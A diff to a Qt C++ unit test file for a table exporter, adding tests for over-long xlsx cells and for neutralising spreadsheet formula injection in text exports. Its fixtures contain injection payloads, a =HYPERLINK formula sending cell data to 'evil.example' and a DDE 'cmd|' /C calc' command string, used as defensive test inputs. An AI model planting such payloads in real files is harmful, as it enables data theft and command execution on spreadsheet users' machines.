@@ -212,12 +212,13 @@ QStringList expectedTexts(const QVariantList &values)
     return texts;
 }
 
-// A list of any size whose cells are their row numbers: as little as a cell can be, so
-// that a list larger than a sheet stays quick to build.
+// A list of any size whose cells are their row numbers, a short text or a date: as little
+// as a cell can be, so that a list larger than a sheet stays quick to build.
 class CountingModel final : public QAbstractTableModel
 {
 public:
-    CountingModel(int rows, int columns) : m_rows(rows), m_columns(columns) {}
+    enum Kind { Numbers, Texts, Dates };
+    CountingModel(int rows, int columns, Kind kind = Numbers) : m_rows(rows), m_columns(columns), m_kind(kind) {}
     int rowCount(const QModelIndex &parent = QModelIndex()) const override { return parent.isValid() ? 0 : m_rows; }
     int columnCount(const QModelIndex &parent = QModelIndex()) const override
     {
@@ -225,7 +226,17 @@ public:
     }
     QVariant data(const QModelIndex &index, int role) const override
     {
-        return role == Qt::DisplayRole ? QVariant(index.row()) : QVariant();
+        if (role != Qt::DisplayRole)
+            return QVariant();
+        switch (m_kind) {
+        case Texts:
+            return QStringLiteral("Dry");
+        case Dates:
+            return QDate(2026, 12, 14);
+        case Numbers:
+            break;
+        }
+        return index.row();
     }
     QVariant headerData(int section, Qt::Orientation orientation, int role) const override
     {
@@ -236,6 +247,7 @@ public:
 private:
     int m_rows;
     int m_columns;
+    Kind m_kind;
 };
 
 // The umask a test sets, and the one before it back when the test ends.
@@ -292,6 +304,10 @@ private slots:
     void xlsxLargerThanASheetIsRefused_data();
     void xlsxLargerThanASheetIsRefused();
     void xlsxAsLargeAsASheetIsWritten();
+    void xlsxTextLongerThanACellIsRefused_data();
+    void xlsxTextLongerThanACellIsRefused();
+    void textFileHasNoCellStartingAFormula_data();
+    void textFileHasNoCellStartingAFormula();
     void filesGetTheUmaskMode_data();
     void filesGetTheUmaskMode();
 };
@@ -550,7 +566,7 @@ QList<FormulaText> formulaTexts()
         {"hyperlink", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")"),
          QStringLiteral("'=HYPERLINK(\"http://evil.example/?\"&A1;\"Details\")")},
         {"tab", QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1"), QStringLiteral("'\t'=1+1")},
-        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("' '=1+1")},
+        {"carriage return", QStringLiteral("\r=1+1"), QStringLiteral("'\r=1+1"), QStringLiteral("' =1+1")},
         {"a plate", QStringLiteral("WX 12345"), QStringLiteral("WX 12345")},
         {"an equals sign inside", QStringLiteral("Gross = 12 t"), QStringLiteral("Gross = 12 t")},
         {"already an apostrophe", QStringLiteral("'=1"), QStringLiteral("'=1")},
@@ -573,6 +589,31 @@ QStandardItemModel *formulaModel(QObject *parent)
         model->appendRow({text, number});
     }
     return model;
+}
+
+// A text list of one row, the text and the number -3.25, under the header and the number's
+// "Net", saved with the separator: the file's bytes; false, with the reason shown, when
+// it was not saved.
+bool textList(const QString &header, const QString &text, QChar separator, QByteArray &written)
+{
+    QTemporaryDir dir;
+    QStandardItemModel model(0, 2);
+    model.setHorizontalHeaderLabels({header, QStringLiteral("Net")});
+    auto *cell = new QStandardItem;
+    cell->setData(text, Qt::DisplayRole);
+    auto *number = new QStandardItem;
+    number->setData(-3.25, Qt::DisplayRole);
+    model.appendRow({cell, number});
+    const QString path = dir.filePath(QStringLiteral("list.txt"));
+    TableExporter::Options options;
+    options.separator = separator;
+    QString error;
+    if (!TableExporter::exportModel(model, path, options, &error)) {
+        qWarning("%s", qPrintable(error));
+        return false;
+    }
+    written = TestDataDir::readFile(path);
+    return true;
 }
 
 } // namespace
@@ -629,10 +670,13 @@ void TestTableExport::textFileCellStartsAreInert_data()
         << "Dry,+SUM(1+1)" << QChar(u',') << QByteArray("Dry,'+SUM(1+1),-3.25\n");
     QTest::addRow("the other separator is no cell start") << "Dry,=1" << QChar(u';') << QByteArray("Dry,=1;-3.25\n");
     QTest::addRow("formula after a tab") << "Dry\t@SUM(1+1)" << QChar(u';') << QByteArray("Dry\t'@SUM(1+1);-3.25\n");
-    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry '=1+1;-3.25\n");
-    QTest::addRow("formula after CR LF") << "Dry\r\n=1+1" << QChar(u';') << QByteArray("Dry '=1+1;-3.25\n");
+    // A break is a blank, within the cell: no reader starts a cell or a line there.
+    QTest::addRow("formula after a carriage return") << "Dry\r=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
+    QTest::addRow("formula after CR LF") << "Dry\r\n=1+1" << QChar(u';') << QByteArray("Dry =1+1;-3.25\n");
     QTest::addRow("formula after a line feed")
-        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry '-2+3+cmd|' /C calc'!A0;-3.25\n");
+        << "Dry\n-2+3+cmd|' /C calc'!A0" << QChar(u';') << QByteArray("Dry -2+3+cmd|' /C calc'!A0;-3.25\n");
+    QTest::addRow("formula after a break at the cell's start")
+        << "Dry;\n=1+1" << QChar(u';') << QByteArray("Dry;' =1+1;-3.25\n");
     QTest::addRow("every start of several") << "=a;=b\t=c" << QChar(u';') << QByteArray("'=a;'=b\t'=c;-3.25\n");
     QTest::addRow("separators in a row") << "a;;=b" << QChar(u';') << QByteArray("a;;'=b;-3.25\n");
     QTest::addRow("a signed number after the separator")
@@ -643,31 +687,18 @@ void TestTableExport::textFileCellStartsAreInert_data()
     QTest::addRow("letters outside ASCII") << "Łódź;=1" << QChar(u';') << QByteArray("Łódź;'=1;-3.25\n");
 }
 
-// A text file has no quotes: a reader starts a cell after the separator or a tab and a
-// line after a CR or LF, so each such start is made inert as a cell's start is; numbers
-// stay numbers.
+// A text file has no quotes: a reader starts a cell after the separator or a tab, so
+// each such start is made inert as a cell's start is; a line break is a blank, and
+// numbers stay numbers.
 void TestTableExport::textFileCellStartsAreInert()
 {
     QFETCH(QString, text);
     QFETCH(QChar, separator);
     QFETCH(QByteArray, line);
-    QTemporaryDir dir;
-    QStandardItemModel model(0, 2);
-    model.setHorizontalHeaderLabels({QStringLiteral("Remark;=1"), QStringLiteral("Net")});
-    auto *cell = new QStandardItem;
-    cell->setData(text, Qt::DisplayRole);
-    auto *number = new QStandardItem;
-    number->setData(-3.25, Qt::DisplayRole);
-    model.appendRow({cell, number});
-    const QString path = dir.filePath(QStringLiteral("list.txt"));
-    TableExporter::Options options;
-    options.separator = separator;
-    QString error;
-    QVERIFY2(TableExporter::exportModel(model, path, options, &error), qPrintable(error));
-    QFile file(path);
-    QVERIFY(file.open(QIODevice::ReadOnly));
+    QByteArray written;
+    QVERIFY(textList(QStringLiteral("Remark;=1"), text, separator, written));
     const QByteArray header = separator == u';' ? QByteArray("Remark;'=1;Net\n") : QByteArray("Remark;=1,Net\n");
-    QCOMPARE(file.readAll(), header + line);
+    QCOMPARE(written, header + line);
 }
 
 // A spreadsheet stores such texts as strings, never as formulas: they stay as typed.
@@ -757,10 +788,14 @@ void TestTableExport::xlsxLargerThanASheetIsRefused_data()
 {
     QTest::addColumn<int>("rows");
     QTest::addColumn<int>("columns");
+    QTest::addColumn<int>("kind");
     // The header takes the first of the sheet's 1,048,576 rows.
-    QTest::addRow("rows past the sheet's last") << 1048580 << 1;
-    QTest::addRow("one row past the sheet's last") << 1048576 << 1;
-    QTest::addRow("columns past the sheet's last") << 2 << 16385;
+    QTest::addRow("rows past the sheet's last") << 1048580 << 1 << int(CountingModel::Numbers);
+    QTest::addRow("one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Numbers);
+    QTest::addRow("columns past the sheet's last") << 2 << 16385 << int(CountingModel::Numbers);
+    // Texts and dates are written each their own way: each is refused past the sheet too.
+    QTest::addRow("texts one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Texts);
+    QTest::addRow("dates one row past the sheet's last") << 1048576 << 1 << int(CountingModel::Dates);
 }
 
 // A list the sheet cannot hold is not saved with cells missing: the export says why, and
@@ -769,6 +804,7 @@ void TestTableExport::xlsxLargerThanASheetIsRefused()
 {
     QFETCH(int, rows);
     QFETCH(int, columns);
+    QFETCH(int, kind);
     QTemporaryDir dir;
     const QString path = dir.filePath(QStringLiteral("list.xlsx"));
     const QString older = dir.filePath(QStringLiteral("older.xlsx"));
@@ -777,7 +813,7 @@ void TestTableExport::xlsxLargerThanASheetIsRefused()
         QVERIFY(file.open(QIODevice::WriteOnly));
         file.write("an older list");
     }
-    CountingModel model(rows, columns);
+    CountingModel model(rows, columns, CountingModel::Kind(kind));
     QElapsedTimer clock;
     clock.start();
     // A list of a million rows takes seconds: it is refused once, over the older file.
@@ -811,6 +847,118 @@ void TestTableExport::xlsxAsLargeAsASheetIsWritten()
     qInfo("export of 1048575 rows: %lld ms", qint64(clock.elapsed()));
     const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
     QVERIFY(sheet.contains(QStringLiteral("<c r=\"A1048576\"><v>1048574</v></c>")));
+}
+
+void TestTableExport::xlsxTextLongerThanACellIsRefused_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<bool>("refused");
+    QTest::addRow("40,000 characters") << QString(40000, u'x') << true;
+    QTest::addRow("one more than a cell holds") << QString(32768, u'x') << true;
+    QTest::addRow("as many as a cell holds") << QString(32767, u'x') << false;
+    // Control characters are not kept in a cell, so they do not count.
+    QTest::addRow("as many and carriage returns") << QString(32767, u'x') + QString(10, u'\r') << false;
+}
+
+// A text a spreadsheet cell cannot hold is not cut without a word: the export is refused
+// with the reason, and the file chosen is neither written nor, when it was there, changed.
+void TestTableExport::xlsxTextLongerThanACellIsRefused()
+{
+    QFETCH(QString, text);
+    QFETCH(bool, refused);
+    QTemporaryDir dir;
+    const QString path = dir.filePath(QStringLiteral("list.xlsx"));
+    {
+        QFile file(path);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write("an older list");
+    }
+    QStandardItemModel model(0, 2);
+    model.setHorizontalHeaderLabels({QStringLiteral("Weighing number"), QStringLiteral("Remark")});
+    for (const QString &remark : {QStringLiteral("short"), text}) {
+        auto *number = new QStandardItem;
+        number->setData(model.rowCount() + 1, Qt::DisplayRole);
+        auto *cell = new QStandardItem;
+        cell->setData(remark, Qt::DisplayRole);
+        model.appendRow({number, cell});
+    }
+    QString error;
+    const bool written = TableExporter::exportModel(model, path, TableExporter::Options(), &error);
+    QCOMPARE(written, !refused);
+    if (refused) {
+        // Which file, which cell (the list's second row, column Remark), how long, and the limit.
+        for (const QString &part : {path, QStringLiteral("2"), QStringLiteral("Remark"), QString::number(text.size()),
+                                    QStringLiteral("32767")})
+            QVERIFY2(error.contains(part), qPrintable(part + QStringLiteral(" | ") + error));
+        QCOMPARE(TestDataDir::readFile(path), QByteArray("an older list"));
+        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot),
+                 QStringList{QStringLiteral("list.xlsx")});
+        return;
+    }
+    QVERIFY2(error.isEmpty(), qPrintable(error));
+    // Written whole, not cut.
+    QCOMPARE(readSheet(path).values.value(QStringLiteral("B3")), QString(32767, u'x'));
+}
+
+namespace {
+
+// The cells of a text file's line that a spreadsheet program would run as formulas,
+// however it divides the line (at the separator, at tabs, or at both): they begin with
+// =, +, - or @ (after any blanks it trims) and are no signed number.
+QStringList formulaCells(const QString &line, QChar separator)
+{
+    static const QRegularExpression number(QStringLiteral("^[+-](\\d+([.,]\\d*)?|[.,]\\d+)([eE][+-]?\\d+)?$"));
+    QStringList cells = line.split(separator);
+    cells += line.split(u'\t');
+    cells += line.split(QRegularExpression(QStringLiteral("[\t%1]").arg(QRegularExpression::escape(separator))));
+    QStringList formulas;
+    for (const QString &cell : std::as_const(cells)) {
+        qsizetype blanks = 0;
+        while (blanks < cell.size() && cell.at(blanks) == u' ')
+            ++blanks;
+        const QString core = cell.mid(blanks);
+        if (core.isEmpty() || !QStringLiteral("=+-@").contains(core.front()) || number.match(core).hasMatch())
+            continue;
+        formulas << cell;
+    }
+    return formulas;
+}
+
+} // namespace
+
+void TestTableExport::textFileHasNoCellStartingAFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QChar>("separator");
+    QTest::addColumn<QString>("line"); // as the file holds it, the number after it
+    const QString link = QStringLiteral("&HYPERLINK(\"http://evil.example/?\",\"open\")");
+    // A signed number, cut off by the separator, then a break and a formula's rest: once
+    // the break is a blank, both are one cell.
+    QTest::addRow("separator, CR") << "x;+1\r" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("separator, LF") << "x;+1\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("separator, CR LF") << "x;+1\r\n" + link << QChar(u';') << "x;'+1 " + link + ";-3.25";
+    QTest::addRow("tab, CR LF") << "x\t+1\r\n" + link << QChar(u';') << "x\t'+1 " + link + ";-3.25";
+    QTest::addRow("separator, tab and CR LF") << "x;+1\t\r\n" + link << QChar(u';') << "x;'+1\t " + link + ";-3.25";
+    QTest::addRow("comma separator, CR") << "x,-1\r" + link << QChar(u',') << "x,'-1 " + link + ",-3.25";
+    QTest::addRow("a formula after blanks") << "x; \r=1+1" << QChar(u';') << "x;'  =1+1;-3.25";
+    // A signed number in a cell of its own stays a number.
+    QTest::addRow("a signed number, then a break") << "x;-1;\ry" << QChar(u';') << "x;-1; y;-3.25";
+}
+
+// A text an operator typed with a break in it is no formula in a text file, however a
+// spreadsheet program divides its lines into cells.
+void TestTableExport::textFileHasNoCellStartingAFormula()
+{
+    QFETCH(QString, text);
+    QFETCH(QChar, separator);
+    QFETCH(QString, line);
+    QByteArray written;
+    QVERIFY(textList(QStringLiteral("Remark"), text, separator, written));
+    const QStringList lines =
+        QString::fromUtf8(written).split(QRegularExpression(QStringLiteral("\r\n|\r|\n")), Qt::SkipEmptyParts);
+    QCOMPARE(lines.size(), 2);
+    QCOMPARE(formulaCells(lines.at(1), separator), QStringList());
+    QCOMPARE(lines.at(1), line);
 }
 
 void TestTableExport::filesGetTheUmaskMode_data()
